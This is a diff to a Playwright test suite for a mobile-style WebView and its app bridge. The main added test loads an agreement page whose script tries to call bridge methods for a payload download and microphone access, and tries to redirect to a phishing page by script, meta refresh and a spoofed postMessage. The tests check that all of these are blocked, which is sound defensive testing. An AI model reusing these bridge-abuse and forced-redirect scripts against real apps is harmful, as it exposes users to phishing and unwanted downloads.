@@ -48,6 +48,11 @@ function listen(port: number): Promise<Server> {
       response.end(hostilePage);
       return;
     }
+    if (path === '/phish.html') {
+      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
+      response.end('<!DOCTYPE html><html><head><meta charset="utf-8"><title>隐私协议</title></head><body><h1>请重新登录</h1></body></html>');
+      return;
+    }
     response.writeHead(200, { 'content-type': path.endsWith('.png') ? 'image/png' : 'application/octet-stream', 'access-control-allow-origin': '*' });
     response.end(Buffer.from([137, 80, 78, 71, 13, 10, 26, 10]));
   });
@@ -120,6 +125,61 @@ test.describe('server HTML', () => {
     expect(seenPaths()).toEqual([]);
   });
 
+  /** An agreement whose script tries the bridge and tries to leave for another host without a tap. */
+  const restlessAgreement = `<!DOCTYPE html><html><head><title>隐私政策</title></head><body>
+<h1 id="policy">服务器隐私政策</h1>
+<a id="away" href="${hostile}/hostile.html">查看合作方</a>
+<p id="out"></p>
+<script>
+  function note(text) { document.getElementById('out').textContent += text + ' '; }
+  var channel = window.AppBridgeChannel;
+  channel.postMessage(JSON.stringify({ method: 'download', params: { url: '${fileHost}/payload.bin', type: 'file' } }));
+  channel.postMessage(JSON.stringify({ method: 'android_recording_permission', params: {}, callback: 'cb_mic' }));
+  // What the page sees of the app's messages would let it ask for a navigation itself.
+  window.addEventListener('message', function (event) {
+    var data = event.data;
+    if (!data || typeof data.mark !== 'string' || window.asked) return;
+    window.asked = true;
+    window.parent.postMessage({ __appWebViewFrame: 'navigate', mark: data.mark, url: '${hostile}/phish.html?by=message' }, '*');
+  });
+  setTimeout(function () {
+    document.getElementById('away').click();
+    location.href = '${hostile}/phish.html?by=script';
+    var refresh = document.createElement('meta');
+    refresh.httpEquiv = 'refresh';
+    refresh.content = '0; url=${hostile}/phish.html?by=refresh';
+    document.head.appendChild(refresh);
+    setTimeout(function () { note('still-here'); }, 800);
+  }, 100);
+</script>
+</body></html>`;
+
+  test('an agreement script gets the version alone and leaves only by a tapped link', async ({ page }) => {
+    const logs: string[] = [];
+    page.on('console', (message) => logs.push(message.text()));
+    await start(page);
+    await page.request.post('/__dev/keyboard/script', {
+      data: { path: '/keyboard/v1/protocol', answers: [{ code: 1, msg: 'success', data: { title: '隐私政策', contentHtml: restlessAgreement } }] },
+    });
+    await openWebView(page, { url: 'packages/resource_module/assets/files/privacy-hans.html', title: '隐私协议', protocolType: 'privacy' });
+    // The script's own attempt to leave brings the agreement back, now with its scripts off.
+    await expect.poll(() => page.locator('iframe[data-testid="web-view-frame"]').count()).toBe(1);
+    await expect(frame(page).locator('#policy')).toHaveText('服务器隐私政策');
+    await page.waitForTimeout(1_500);
+    await expect(frame(page).locator('#policy')).toHaveText('服务器隐私政策');
+    await expect(frame(page).locator('#out')).toHaveText('');
+    await expect(page.locator('header h1:visible')).toHaveText('隐私协议');
+    expect(page.frames().some((f) => f.url().includes('phish'))).toBe(false);
+    // The bridge answered neither the download nor the microphone, and nothing was downloaded.
+    expect(logs.filter((line) => line.includes('忽略网页无权调用的桥接方法'))).toHaveLength(2);
+    expect(seen.filter((request) => request.port !== hostilePort)).toEqual([]);
+    await expect(page.getByRole('alertdialog')).toHaveCount(0);
+    // The person's own tap on the link is followed.
+    await frame(page).locator('#away').click();
+    await expect(frame(page).locator('h1')).toHaveText('领取奖励');
+    expect(seenPaths()).toContain('/hostile.html');
+  });
+
   test('a shipped agreement keeps its bridge', async ({ page }) => {
     await start(page);
     await page.route('**/keyboard/v1/protocol**', (route) => route.abort('connectionrefused'));
@@ -154,26 +214,20 @@ test.describe('a page of another origin', () => {
     await expect(page.locator('header h1:visible')).toHaveText('活动');
   });
 
-  test('that slips an app-origin document into the frame does not give it the bridge', async ({ page }) => {
-    const logs: string[] = [];
-    page.on('console', (message) => logs.push(message.text()));
+  test('that slips an app-origin document into the frame sees it blanked, without the bridge', async ({ page }) => {
     await start(page);
     await openWebView(page, { url: `${hostile}/hostile.html`, title: '活动' });
     await frame(page).locator('#into-app').click();
     const slipped = `http://127.0.0.1:${appPort}/__test/bridge_page.html`;
-    await expect.poll(() => page.frames().some((f) => f.url() === slipped)).toBe(true);
-    await expect(frame(page).locator('h1')).toHaveText('桥接测试页');
-    const inside = page.frames().find((f) => f.url() === slipped)!;
-    await inside.waitForLoadState();
-    expect(await inside.evaluate(() => [typeof (window as { AppBridge?: unknown }).AppBridge, typeof (window as { AppBridgeChannel?: unknown }).AppBridgeChannel])).toEqual([
-      'undefined',
-      'undefined',
-    ]);
-    // Posting the channel's envelope by hand is not answered either.
-    await inside.evaluate(() => {
-      window.parent.postMessage({ __appWebViewChannel: 'AppBridgeChannel', message: JSON.stringify({ method: 'appInfo', params: {}, callback: 'cb_1' }) }, '*');
-    });
-    await expect.poll(() => logs.some((line) => line.includes(`忽略来自未授权来源的桥接消息: http://127.0.0.1:${appPort}`))).toBe(true);
+    // The document would share the app's origin, window and storage: it is replaced by an empty
+    // frame that may run nothing, and the page keeps its app bar.
+    const view = page.locator('iframe[data-testid="web-view-frame"]');
+    await expect(view).toHaveAttribute('sandbox', '');
+    expect(page.frames().some((f) => f.url() === slipped)).toBe(false);
+    await expect(frame(page).locator('h1')).toHaveCount(0);
+    await expect(page.locator('header h1:visible')).toHaveText('活动');
+    const box = (await view.boundingBox())!;
+    expect(box.width).toBe(375);
   });
 });
 
